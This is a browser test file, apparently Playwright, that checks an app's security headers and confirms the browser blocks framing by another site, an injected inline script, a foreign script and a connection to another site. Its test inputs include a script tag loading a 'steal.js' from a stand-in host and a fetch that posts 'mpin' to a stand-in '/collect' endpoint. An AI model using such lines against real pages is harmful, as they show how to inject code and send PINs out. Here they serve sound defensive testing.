/*
 * Checks the app's security headers first as text and then by their effect in a real browser. The
 * header tests read the responses of a regular page, a deep route and a malformed address. The
 * browser tests serve invented sites through routes of the browser context, try to frame the app
 * or to bring in foreign code, and wait for the breach to be reported. Each of them announces its
 * expected breach before it opens a page.
 */
import { expect, type Page, test } from './fixtures';
import { resetSandbox, sandbox } from './sandbox-support';

// What the app server sends with the app's pages, and what a browser then refuses: a frame of
// the app on another site, a script or connection the app did not bring.

const welcomePanel = (page: Page) => page.getByRole('button', { name: 'Log in' });
/** Sites that are not the app, served to the browser only. */
const otherSite = 'https://other-site.example';
const framingSite = 'http://framing-site.example';

test.beforeEach(async ({ context }) => {
  await resetSandbox();
  // The app stores are answered locally, so no test depends on reaching them.
  await context.route(/^https:\/\/(play\.google\.com|apps\.apple\.com)\//, (route) => route.fulfill({ status: 200, body: 'store page' }));
});

for (const [name, route] of [
  ['the welcome page', '/welcomeScreen'],
  ['a deep route opened directly', '/dashboardScreen'],
] as const) {
  test(`${name} is sent with the security headers`, async ({ page }) => {
    const response = await page.goto(route);
    expect(response?.status()).toBe(200);
    const headers = response!.headers();
    // A missing header becomes an empty string, so the expectations below fail with a readable
    // message instead of a TypeError.
    const policy = headers['content-security-policy'] ?? '';
    expect(policy).toContain("frame-ancestors 'none'");
    expect(policy).toContain("base-uri 'none'");
    expect(policy).toContain("form-action 'self'");
    // Matches the directive from its start to its end, so one more source in it, such as
    // 'unsafe-inline', makes the test fail.
    expect(policy).toMatch(/(^|; )script-src 'self' 'wasm-unsafe-eval'(;|$)/);
    // The build's own sandbox is the service host it may talk to.
    expect(policy).toMatch(new RegExp(`connect-src 'self' [^;]*${sandbox.replace(/[.:/]/g, '\\$&')}`));
    expect(headers).toMatchObject({
      'x-content-type-options': 'nosniff',
      'referrer-policy': 'no-referrer',
      'permissions-policy': 'camera=(self), geolocation=(self), microphone=()',
    });
    // A host that only serves files still hands the policy over, in the page itself.
    const meta = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
    // Browsers ignore frame-ancestors in a meta element, so the page's copy is the header without
    // that directive. The replacement includes the leading "; ", so the directive must not come
    // first in the policy.
    expect(meta).toBe(policy.replace(/; frame-ancestors 'none'/, ''));
    if (route === '/welcomeScreen') await expect(welcomePanel(page)).toBeVisible();
  });
}

test('a malformed address is refused with the same security headers', async ({ baseURL }) => {
  // A lone "%" is not a valid percent escape. The request is made by the test process, so the
  // browser has no part in it.
  const response = await fetch(`${baseURL}/%`);
  expect(response.status).toBe(400);
  const page = await fetch(`${baseURL}/welcomeScreen`);
  for (const name of ['content-security-policy', 'x-frame-options', 'x-content-type-options', 'referrer-policy', 'permissions-policy'])
    expect(response.headers.get(name), name).toBe(page.headers.get(name));
  // Two missing headers would also compare as equal above, so the content is pinned once here.
  expect(response.headers.get('content-security-policy')).toContain("frame-ancestors 'none'");
});

test('another site that frames the app gets an empty frame', async ({ page, context, baseURL, policyBreaches }) => {
  policyBreaches.expect(/frame-ancestors|X-Frame-Options/);
  // Beside the app, a page that does let itself be framed: proof that the frame itself works.
  await context.route(`${framingSite}/`, (route) =>
    route.fulfill({
      contentType: 'text/html',
      body: `<!doctype html><title>Other site</title><iframe name="app" src="${baseURL}/welcomeScreen"></iframe><iframe name="other" src="${sandbox}/__sandbox/sms"></iframe>`,
    }),
  );
  // The page's load waits for both frames, the refused one included.
  await page.goto(`${framingSite}/`);
  const named = (name: string) => page.frames().find((frame) => frame.name() === name);
  await expect(page.frameLocator('iframe[name="other"]').locator('body')).not.toBeEmpty();
  expect(named('app'), 'the frame is there').toBeDefined();
  // `count()` reads once and does not retry. That is enough here because the page's load has
  // already waited for this frame.
  expect(await named('app')!.locator('#root').count()).toBe(0);
  await expect(page.frameLocator('iframe[name="app"]').getByRole('button', { name: 'Log in' })).toHaveCount(0);
});

test.describe('what the page did not bring is refused', () => {
  // The second entry is the directive expected in the breach report. The functions are serialized
  // and run inside the page, where this module's constants do not exist, so they spell the other
  // site's address out.
  for (const [name, directive, inject] of [
    [
      'an injected inline script',
      'script-src',
      () => {
        const script = document.createElement('script');
        script.textContent = 'window.__injected = true';
        document.body.append(script);
      },
    ],
    [
      "another site's script",
      'script-src',
      () => {
        const script = document.createElement('script');
        script.src = 'https://other-site.example/steal.js';
        document.body.append(script);
      },
    ],
    [
      'a connection to another site',
      'connect-src',
      () => {
        // Success sets the flag that the test looks for. The rejection is the expected outcome and
        // is swallowed, so it does not surface as an unhandled error.
        fetch('https://other-site.example/collect', { method: 'POST', body: 'mpin' }).then(
          () => ((window as unknown as { __injected: boolean }).__injected = true),
          () => undefined,
        );
      },
    ],
  ] as const) {
    test(name, async ({ page, context, policyBreaches }) => {
      policyBreaches.expect(new RegExp(`${directive}|other-site\\.example`));
      const reached: string[] = [];
      // Answers with a working script if a request does get out, so a failed block would show both
      // in `reached` and in the page's flag.
      await context.route(`${otherSite}/**`, (route) => {
        reached.push(route.request().url());
        return route.fulfill({ contentType: 'text/javascript', body: 'window.__injected = true' });
      });
      await page.goto('/welcomeScreen');
      await expect(welcomePanel(page)).toBeVisible();
      await page.evaluate(inject);
      // The report can arrive after `evaluate` has returned, hence the poll. Only once it is there
      // do the two checks for absence below mean anything.
      await expect
        .poll(() => policyBreaches.seen.some((text) => text.includes(directive) || text.includes('other-site.example')))
        .toBe(true);
      expect(await page.evaluate(() => (window as unknown as { __injected?: boolean }).__injected)).toBeUndefined();
      expect(reached).toEqual([]);
    });
  }
});
